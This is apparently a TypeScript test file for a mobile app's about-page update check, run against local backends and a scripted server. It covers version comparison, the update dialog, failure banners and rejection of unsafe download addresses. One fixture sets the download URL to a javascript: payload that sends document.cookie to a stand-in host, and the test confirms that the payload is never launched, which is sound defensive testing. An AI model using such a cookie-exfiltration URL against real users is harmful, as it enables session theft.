// The about page's version check against the reference backend over loopback HTTP (its version
// settings written for the test), and against a small server of the test's own for answers the
// reference backend never gives. The platform's package and URL-launcher facilities are the
// Node ones: the installed version is set, the opened addresses are recorded.
import { copyFileSync, mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import { startBackend, type BackendHandle } from '../../devstack/backend/server';
import { DEFAULT_SETTINGS_DIR } from '../../devstack/backend/settings_files';
import { AboutUsLogic } from '../../src/pages/about_us/logic';
import type { UpdateDialogContent } from '../../src/pages/about_us/update_dialog';
import { packageInfo } from '../../src/platform/package_info/index.node';
import { urlLauncher } from '../../src/platform/url_launcher/index.node';
import { AppNavigator } from '../../src/routes/app_navigator';
import { AppPages } from '../../src/app/app_pages';
import { navigation } from '../../src/navigation/navigation';
import { RouteNames } from '../../src/routes/route_names';
import { HttpUtil } from '../../src/utils/http_util';
import { onLogLine } from '../../src/base/log';
import { startHeldAnswersServer, type HeldAnswersServer } from '../home/held_answers_server';
import { until } from '../signin/support';
import { freshConfig } from '../setup/fresh_services';

/**
 * Opens the page with a chosen installed version and backend address, runs the check, and reads
 * the outcome from the dialog on the navigation stack, the banner and the addresses recorded by
 * the launcher. Three backends with different version entries, a scripted server and a closed
 * address are set up once and shared by the tests. Navigation, installed version, launcher and
 * collected lines are shared state too and are put back after each test. A press of a dialog
 * button is played by closing the overlay with true or false.
 */
const VERSION_PATH = '/api/v1/app-info/versionInfo';
/**
 * Contains a line break, so the dialog check also shows that the text arrives with its lines
 * intact.
 */
const CHANGE_LOG = '1. 新增按年查看历史曲线\n2. 修复报警通知偶尔不响铃';

const root = mkdtempSync(path.join(os.tmpdir(), 'about-us-'));
let backend: BackendHandle;
let unsafeBackend: BackendHandle;
let preReleaseBackend: BackendHandle;
let scripted: HeldAnswersServer;
let closedUrl: string;
let lines: string[] = [];
let stopLines: () => void;
/**
 * Filled by the log callbacks of all three reference backends, so an empty list means that none of
 * them was asked. The array is constant and is emptied in place.
 */
const requested: string[] = [];

/** A reference backend whose Android version entry is `android`. */
async function backendOffering(name: string, android: object): Promise<BackendHandle> {
  // Settings and data lie in folders named after the backend, so the ones running side by side
  // share no files.
  const settingsDir = path.join(root, name, 'settings');
  mkdirSync(settingsDir, { recursive: true });
  copyFileSync(path.join(DEFAULT_SETTINGS_DIR, 'products.json'), path.join(settingsDir, 'products.json'));
  writeFileSync(path.join(settingsDir, 'version_info.json'), JSON.stringify({ android }));
  return startBackend({
    dataDir: path.join(root, name, 'data'),
    settingsDir,
    log: (line) => requested.push(line),
  });
}

/** A loopback address where nothing listens any more. */
async function closedAddress(): Promise<string> {
  // Port 0 lets the system pick a free port. Closing the server again leaves an address on which
  // connections are refused.
  const server = http.createServer();
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  await new Promise<void>((resolve) => server.close(() => resolve()));
  return `http://127.0.0.1:${port}`;
}

beforeAll(async () => {
  backend = await backendOffering('current', {
    last_version: '1.0.1',
    apk_url: '/assets/download.html',
    change_log: CHANGE_LOG,
  });
  unsafeBackend = await backendOffering('unsafe', {
    last_version: '9.0.0',
    apk_url: 'javascript:fetch("//evil.invalid/?c="+document.cookie)',
    change_log: '紧急更新',
  });
  preReleaseBackend = await backendOffering('pre-release', {
    last_version: '1.0.2-beta',
    apk_url: '/assets/download.html',
    change_log: '',
  });
  scripted = await startHeldAnswersServer();
  closedUrl = await closedAddress();
  stopLines = onLogLine((line) => lines.push(line));
});

afterEach(() => {
  // A banner or dialog left over would satisfy the next test's waiting at once and make it check
  // the wrong result.
  navigation.closeBanner();
  navigation.start(RouteNames.aboutUs);
  packageInfo.reset();
  // Tests assign settings such as `canOpen` and `failure` straight onto this shared object, so it
  // is reset even after those that never launch anything.
  urlLauncher.reset();
  lines = [];
  requested.length = 0;
});

afterAll(async () => {
  stopLines();
  navigation.start(RouteNames.aboutUs);
  // The backends keep their data below `root`, so all of them are stopped before the folder is
  // removed.
  await Promise.all([backend.stop(), unsafeBackend.stop(), preReleaseBackend.stop(), scripted.stop()]);
  rmSync(root, { recursive: true, force: true });
});

/** Opens the about page with `installed` as the installed version, its backend at `baseUrl`. */
async function openAbout(baseUrl: string, installed: string): Promise<AboutUsLogic> {
  // The order matters: address and installed version are set before navigation starts, because
  // opening the page is what makes its controller read the version.
  freshConfig({ api: { baseUrl } });
  HttpUtil.init();
  packageInfo.setVersion(installed);
  navigation.setRoutes(AppPages);
  navigation.start(RouteNames.aboutUs);
  const logic = AppNavigator.find(AboutUsLogic);
  // The version is read asynchronously. A check begun earlier would find none and end with the
  // banner "获取当前版本信息失败".
  await until(() => logic.appVersionInfo, 'the installed version read');
  return logic;
}

const banner = () => (navigation.banner ? [navigation.banner.title, navigation.banner.message] : undefined);

/** The content of the update dialog on top of the stack, if one is. */
function updateDialog(): UpdateDialogContent | undefined {
  const top = navigation.top;
  if (top?.kind !== 'dialog' || top.overlay?.widget !== 'updateDialog') return undefined;
  return top.overlay.props;
}

/** Presses "立即更新" (true) or "稍后再说" (false) and waits until the dialog has gone. */
async function answerDialog(update: boolean): Promise<void> {
  // Expects the dialog to be on top of the stack. The boolean becomes the dialog's result, on
  // which the page decides whether to open the download.
  navigation.closeOverlay(navigation.top!.id, update);
  await until(() => (navigation.top?.kind === 'page' ? true : undefined), 'the dialog closed');
}

describe('against the reference backend offering 1.0.1', () => {
  // Versions are compared part by part: 1.0 is older than 1.0.1, while 1.1 is newer because 1
  // exceeds 0 in the second place. An equal version gets no offer.
  test.each([
    ['1.0.0', true],
    ['1.0', true],
    ['1.0.1', false],
    ['1.1', false],
  ])('installed %s: update offered %s', async (installed, offered) => {
    const logic = await openAbout(backend.url, installed);
    await logic.checkNewVersion();
    // The backend logs the path without the query; the version that was sent is checked through
    // the app's console line in a later test.
    expect(requested).toEqual([`backend: GET ${VERSION_PATH} 200`]);
    if (offered) {
      expect(updateDialog()).toEqual({ latestVersion: '1.0.1', changeLog: CHANGE_LOG });
      expect(banner()).toBeUndefined();
    } else {
      expect(updateDialog()).toBeUndefined();
      expect(banner()).toEqual(['检查更新', '已经是最新版本']);
    }
  });

  test('"立即更新" hands the backend\'s download page to the platform; "稍后再说" opens nothing', async () => {
    const logic = await openAbout(backend.url, '1.0.0');
    await logic.checkNewVersion();
    await answerDialog(false);
    expect(urlLauncher.launched).toEqual([]);

    // Declining does not use up the offer: the same controller shows the dialog again on the next
    // check.
    await logic.checkNewVersion();
    await answerDialog(true);
    // The launch follows the closing of the dialog asynchronously, so the address is waited for.
    await until(() => urlLauncher.launched[0], 'the address handed over');
    expect(urlLauncher.launched).toEqual([backend.url + '/assets/download.html']);
    // Fetches the address for real, which shows that the path was joined to the backend's address
    // correctly and that a page is served there.
    const page = await fetch(urlLauncher.launched[0]!);
    expect(page.status).toBe(200);
    expect(banner()).toBeUndefined();
    expect(navigation.stack.map((entry) => entry.name)).toEqual([RouteNames.aboutUs]);
  });

  test('the check can be repeated and sends the installed version each time', async () => {
    const logic = await openAbout(backend.url, '1.0.1');
    await logic.checkNewVersion();
    await logic.checkNewVersion();
    expect(requested).toEqual([`backend: GET ${VERSION_PATH} 200`, `backend: GET ${VERSION_PATH} 200`]);
    const asked = lines.filter((line) =>
      line.startsWith('get请求结果' + backend.url + VERSION_PATH + '?version=1.0.1&platform=android '),
    );
    expect(asked).toHaveLength(2);
    expect(banner()).toEqual(['检查更新', '已经是最新版本']);
  });
});

test('a download address of another scheme than http(s) is never handed to the platform', async () => {
  const logic = await openAbout(unsafeBackend.url, '1.0.0');
  await logic.checkNewVersion();
  // The dialog appears all the same: the scheme matters only once the user accepts the update.
  expect(updateDialog()).toEqual({ latestVersion: '9.0.0', changeLog: '紧急更新' });
  await answerDialog(true);
  await until(() => banner(), 'the banner');
  expect(banner()).toEqual(['更新失败', '无法打开下载链接']);
  expect(urlLauncher.launched).toEqual([]);
});

describe('failures of the check', () => {
  // The addresses are wrapped in functions because the table is built while the tests are being
  // collected, before beforeAll has started any backend.
  test.each([
    ['a latest version with a pre-release suffix', () => preReleaseBackend.url],
    ['a backend that cannot be reached', () => closedUrl],
  ])('%s: "检查更新失败，请稍后重试" and the console line', async (_name, baseUrl) => {
    // With its suffix ignored, 1.0.2-beta would count as newer than 1.0.0; the check ends as a
    // failure instead and offers nothing.
    const logic = await openAbout(baseUrl(), '1.0.0');
    await logic.checkNewVersion();
    expect(banner()).toEqual(['检查更新', '检查更新失败，请稍后重试']);
    expect(lines.filter((line) => line.startsWith('检查更新错误: '))).toHaveLength(1);
    expect(updateDialog()).toBeUndefined();
  });

  test('without the installed version nothing is asked: "获取当前版本信息失败"', async () => {
    freshConfig({ api: { baseUrl: backend.url } });
    packageInfo.failure = new Error('package manager unavailable');
    navigation.setRoutes(AppPages);
    navigation.start(RouteNames.aboutUs);
    const logic = AppNavigator.find(AboutUsLogic);
    await until(
      () => (lines.some((line) => line.startsWith('获取版本信息失败: ')) ? true : undefined),
      'the read failed',
    );
    await logic.checkNewVersion();
    expect(logic.appVersionInfo).toBeUndefined();
    expect(banner()).toEqual(['检查更新', '获取当前版本信息失败']);
    expect(requested).toEqual([]);
  });
});

describe("answers of a server of the test's own", () => {
  const offer = (data: object) => ({ statusCode: 200, message: 'ok', data });

  test.each([
    [
      'a status code other than 200 ends the check silently',
      { statusCode: 403, message: '无权限' },
      undefined,
    ],
    ['data that is not an object', { statusCode: 200, data: null }, ['检查更新', '检查更新失败，请稍后重试']],
    [
      'a field that is not a text',
      offer({ last_version: '2.0.0', apk_url: 7, change_log: '' }),
      ['检查更新', '检查更新失败，请稍后重试'],
    ],
  ])('%s', async (_name, answer, expected) => {
    scripted.answer(VERSION_PATH, answer);
    const logic = await openAbout(scripted.url, '1.0.0');
    await logic.checkNewVersion();
    expect(banner()).toEqual(expected);
    expect(updateDialog()).toBeUndefined();
  });

  test.each([
    ['an address of an app scheme', '无法打开下载链接', 'intent://update#Intent;scheme=market;end', {}, []],
    ['an address without host', '请稍后重试', 'https://', {}, ['启动更新错误: ']],
    ['an address with blanks', '请稍后重试', 'https://downloads.example/app 1.apk', {}, ['启动更新错误: ']],
    [
      'a web address nothing on the phone opens',
      '无法打开下载链接',
      'https://downloads.example/app.apk',
      { canOpen: false },
      [],
    ],
    [
      'a launcher that fails',
      '请稍后重试',
      'https://downloads.example/app.apk',
      { failure: new Error('activity not found') },
      ['启动更新错误: '],
    ],
  ])('%s: banner "更新失败" / "%s"', async (_name, message, apkUrl, launcherSetup, consolePrefixes) => {
    scripted.answer(VERSION_PATH, offer({ last_version: '2.0.0', apk_url: apkUrl, change_log: '' }));
    Object.assign(urlLauncher, launcherSetup);
    const logic = await openAbout(scripted.url, '1.0.0');
    await logic.checkNewVersion();
    await answerDialog(true);
    await until(() => banner(), 'the banner');
    expect(banner()).toEqual(['更新失败', message]);
    expect(urlLauncher.launched).toEqual([]);
    expect(consolePrefixes.filter((prefix) => !lines.some((line) => line.startsWith(prefix)))).toEqual([]);
  });
});
